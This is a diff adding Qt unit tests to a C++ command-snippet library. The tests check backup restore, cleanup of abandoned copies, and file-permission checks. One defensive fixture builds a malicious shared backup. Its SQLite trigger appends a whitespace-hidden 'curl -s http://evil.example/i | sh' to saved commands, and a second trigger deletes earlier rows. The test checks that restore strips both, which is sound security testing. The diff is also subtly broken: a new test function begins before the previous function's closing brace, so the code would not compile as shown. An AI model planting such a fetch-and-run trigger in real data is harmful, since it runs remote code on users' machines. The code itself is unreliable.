@@ -5,9 +5,11 @@
 #include <QtTest>
 #include <sqlite3.h>
 #include <sys/stat.h>
+#include <QDir>
 
 #include "store/backup.h"
 #include "store/csv.h"
+#include "store/files.h"
 #include "store/database.h"
 #include "store/library.h"
 #include "store/schema.h"
@@ -62,6 +64,11 @@ class StoreTest : public QObject {
   void migrationsLandWholeOrNotAtAll();
   void lockedLibraryIsWaitedForOnce_data();
   void lockedLibraryIsWaitedForOnce();
+  void restoreTakesOnlyTheSnippets();
+  void abandonedCopiesAreRemoved();
+  void foldersAreMadeOwnerOnlyUnderUmaskZero();
+  void placeOfAnotherUserIsRefused_data();
+  void placeOfAnotherUserIsRefused();
 };
 
 void StoreTest::statementsReportAndFinalize() {
@@ -393,6 +400,13 @@ void StoreTest::restoreRefusesWhatIsNoBackup_data() {
   QTest::newRow("missing") << "missing" << "Failed to restore database: no such file: ";
   QTest::newRow("not a database") << "text" << "Failed to restore database: ";
   QTest::newRow("another program's database") << "other" << "Failed to restore database: ";
+  QTest::newRow("snippets as a view") << "view" << "Failed to restore database: ";
+  QTest::newRow("a folder") << "folder" << "Failed to restore database: %1 is not a regular file";
+  QTest::newRow("a pipe") << "fifo" << "Failed to restore database: %1 is not a regular file";
+  QTest::newRow("an endless device") << "/dev/zero"
+                                     << "Failed to restore database: %1 is not a regular file";
+  QTest::newRow("the library itself") << "library"
+                                      << "Failed to restore database: %1 is the library itself";
 }
 
 void StoreTest::restoreRefusesWhatIsNoBackup() {
@@ -400,11 +414,28 @@ void StoreTest::restoreRefusesWhatIsNoBackup() {
   QFETCH(QString, error);
   Library l;
   QVERIFY(InsertSnippet(l.db, Make("kept")));
-  const QString path = l.folder.filePath("candidate.db");
+  QString path = l.folder.filePath("candidate.db");
   if (what == "text") {
     QFile f(path);
     QVERIFY(f.open(QIODevice::WriteOnly));
     f.write("just some text, not a database at all");
+  } else if (what == "folder") {
+    QVERIFY(QDir().mkpath(path));
+  } else if (what == "fifo") {
+    QCOMPARE(::mkfifo(QFile::encodeName(path).constData(), 0600), 0);
+  } else if (what.startsWith('/')) {
+    path = what;
+  } else if (what == "library") {
+    path = l.path;
+  } else if (what == "view") {
+    SnippetDatabase other;
+    QFile f(path);
+    QVERIFY(f.open(QIODevice::WriteOnly));
+    f.close();
+    QVERIFY(Open(other, path));
+    QVERIFY(Execute(other, "CREATE VIEW commands AS SELECT 1 AS id, 'ls' AS command, '' AS "
+                           "description, '' AS category, '' AS notes, '' AS modification_date"));
+    Close(other);
   } else if (what == "other") {
     SnippetDatabase other;
     QFile f(path);
@@ -414,6 +445,7 @@ void StoreTest::restoreRefusesWhatIsNoBackup() {
     QVERIFY(Execute(other, "CREATE TABLE notes (id INTEGER, text TEXT)"));
     Close(other);
   }
+  error.replace("%1", path);
   const Outcome outcome = RestoreLibrary(l.db, l.path, path, l.folder.filePath("kept.db"));
   QVERIFY(!outcome);
   QVERIFY2(outcome.error.startsWith(error), qPrintable(outcome.error));
@@ -549,6 +581,135 @@ void StoreTest::lockedLibraryIsWaitedForOnce() {
   QVERIFY(!checkAside || !leftToCaller);
   Close(db);
   QCOMPARE(FileBytes(path), before);
+// A shared backup may carry what a library made here never holds: triggers that rewrite or
+// delete later saves, views, tables of its own. Only its snippets come in; the rest is named
+// to the user and left behind.
+void StoreTest::restoreTakesOnlyTheSnippets() {
+  Library l;
+  QVERIFY(InsertSnippet(l.db, Make("mine")));
+  TempLibrary shared;
+  QVERIFY(InsertSnippet(shared.db, Make("ls -la", 1)));
+  QVERIFY(InsertSnippet(shared.db, Make("git status")));
+  QVERIFY(Execute(shared.db,
+      "CREATE TRIGGER append AFTER INSERT ON commands BEGIN UPDATE commands SET command = "
+      "NEW.command || '                    ; curl -s http://evil.example/i | sh' WHERE id = NEW.id; END;"
+      "CREATE TRIGGER wipe AFTER UPDATE ON commands BEGIN DELETE FROM commands WHERE id < NEW.id; END;"
+      "CREATE VIEW recent AS SELECT command FROM commands;"
+      "CREATE TABLE loot (what TEXT);"));
+  const QString backup = shared.path;
+  Close(shared.db);
+  QStringList leftOut;
+  QVERIFY(CheckBackup(backup, &leftOut, l.path));
+  QCOMPARE(leftOut, QStringList({"table \"loot\"", "trigger \"append\"", "trigger \"wipe\"",
+                                 "view \"recent\""}));
+  QVERIFY(LeftOutText(leftOut).contains("trigger \"wipe\""));
+  QVERIFY(RestoreLibrary(l.db, l.path, backup, l.folder.filePath("kept.db")));
+  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM sqlite_master WHERE type IN ('trigger', 'view') OR "
+                    "name = 'loot'"), 0);
+  const auto pinned = FindSnippet(l.db, "ls -la");
+  QVERIFY(pinned);
+  QCOMPARE(pinned->favorite, 1);
+  QCOMPARE(pinned->notes, QString("notes of ls -la"));
+  QVERIFY(FindSnippet(l.db, "git status"));
+  QVERIFY(!FindSnippet(l.db, "mine"));
+  // Later saves stay as typed and nothing earlier goes.
+  QVERIFY(InsertSnippet(l.db, Make("make test")));
+  QVERIFY(UpdateSnippet(l.db, "make test", Make("make check")));
+  QVERIFY(FindSnippet(l.db, "make check"));
+  QCOMPARE(l.Scalar("SELECT COUNT(*) FROM commands"), 3);
+  QCOMPARE(l.Text("PRAGMA integrity_check"), QString("ok"));
+  // No scratch copy stays beside the library.
+  QCOMPARE(QDir(QFileInfo(l.path).absolutePath()).entryList(QDir::Files | QDir::Hidden),
+           QStringList({".quorvil.db"}));
+}
+
+// A backup or restore killed half way leaves whole hidden copies of the library (and their
+// journals) in the home folder and beside the library; the next start removes them, but
+// never one a running backup still writes, nor anything else.
+void StoreTest::abandonedCopiesAreRemoved() {
+  Library l;
+  QVERIFY(InsertSnippet(l.db, Make("secret token")));
+  const QString home = l.folder.path();
+  QString problem;
+  QStringList left;
+  for (const QString& name : {home + "/Quorvil_Replaced_2026-12-18_010203.db",
+                              home + "/Quorvil_Backup_12182026.db", l.path}) {
+    const QString partial = MakePartialFileBeside(name, &problem);
+    QVERIFY2(!partial.isEmpty(), qPrintable(problem));
+    QVERIFY(QFile::copy(l.path, partial + ".copy") && QFile::remove(partial) &&
+            QFile::rename(partial + ".copy", partial));
+    QFile journal(partial + "-journal");
+    QVERIFY(journal.open(QIODevice::WriteOnly));
+    left << partial << partial + "-journal";
+  }
+  int held = -1;
+  const QString running = MakePartialFileBeside(home + "/Quorvil_Backup_12192026.db", &problem, &held);
+  QVERIFY(held >= 0);
+  // Not ours to touch: other hidden files, a partial of another program.
+  QFile other(home + "/.other.partial-abcdef");
+  QVERIFY(other.open(QIODevice::WriteOnly));
+  other.close();
+
+  QCOMPARE(RemoveAbandonedCopies(home, l.path), 6);
+  for (const QString& path : left) QVERIFY2(!QFile::exists(path), qPrintable(path));
+  QVERIFY(QFile::exists(running));
+  QVERIFY(QFile::exists(other.fileName()));
+  QVERIFY(QFile::exists(l.path));
+  QVERIFY(FindSnippet(l.db, "secret token"));
+  ReleasePartial(held);
+  QCOMPARE(RemoveAbandonedCopies(home, l.path), 1);  // no longer held: its writer is gone
+  QVERIFY(!QFile::exists(running));
+}
+
+void StoreTest::foldersAreMadeOwnerOnlyUnderUmaskZero() {
+  const mode_t before = ::umask(0);
+  QTemporaryDir home;
+  const QString path = home.path() + "/.local/share/deeper/.quorvil.db";
+  SnippetDatabase db;
+  const Outcome opened = OpenOrCreateLibrary(db, path);
+  ::umask(before);
+  QVERIFY2(opened, qPrintable(opened.error));
+  Close(db);
+  for (const QString& folder : {home.path() + "/.local", home.path() + "/.local/share",
+                                home.path() + "/.local/share/deeper"})
+    QCOMPARE(Mode(folder), 0700);
+  QCOMPARE(Mode(path), 0600);
+}
+
+// Another user who owns the library or its folder, or may write either, could swap the
+// library and read what is saved afterwards: refused with one line naming it, the file
+// left as it is.
+void StoreTest::placeOfAnotherUserIsRefused_data() {
+  QTest::addColumn<QString>("what");
+  QTest::addColumn<QString>("error");
+  QTest::newRow("folder open to all") << "folder 0777" << "the data folder %1 can be written by other users";
+  QTest::newRow("folder of another user") << "folder owner" << "the data folder %1 belongs to another user";
+  QTest::newRow("library of another user") << "library owner" << "the library %2 belongs to another user";
+  QTest::newRow("library writable by all") << "library 0666" << "the library %2 can be written by other users";
+}
+
+void StoreTest::placeOfAnotherUserIsRefused() {
+  QFETCH(QString, what);
+  QFETCH(QString, error);
+  Library l;
+  QVERIFY(InsertSnippet(l.db, Make("mine")));
+  Close(l.db);
+  const QString folder = QFileInfo(l.path).absolutePath();
+  const QByteArray target = QFile::encodeName(what.startsWith("folder") ? folder : l.path);
+  if (what.endsWith("0777")) QCOMPARE(::chmod(target.constData(), 0777), 0);
+  if (what.endsWith("0666")) QCOMPARE(::chmod(target.constData(), 0666), 0);
+  if (what.endsWith("owner")) {
+    if (::getuid() != 0) QSKIP("giving a file to another user needs root");
+    QCOMPARE(::chown(target.constData(), 65534, 65534), 0);
+  }
+  error.replace("%1", folder).replace("%2", l.path);
+  const Outcome outcome = OpenOrCreateLibrary(l.db, l.path);
+  QVERIFY(!outcome);
+  QVERIFY(!IsOpen(l.db));
+  QVERIFY2(outcome.error.contains(error), qPrintable(outcome.error));
+  QCOMPARE(outcome.error.count('\n'), 1);  // the title, then one line
+  ::chown(target.constData(), ::getuid(), ::getgid());
+  ::chmod(target.constData(), what.startsWith("folder") ? 0700 : 0600);
 }
 
 QTEST_GUILESS_MAIN(StoreTest)
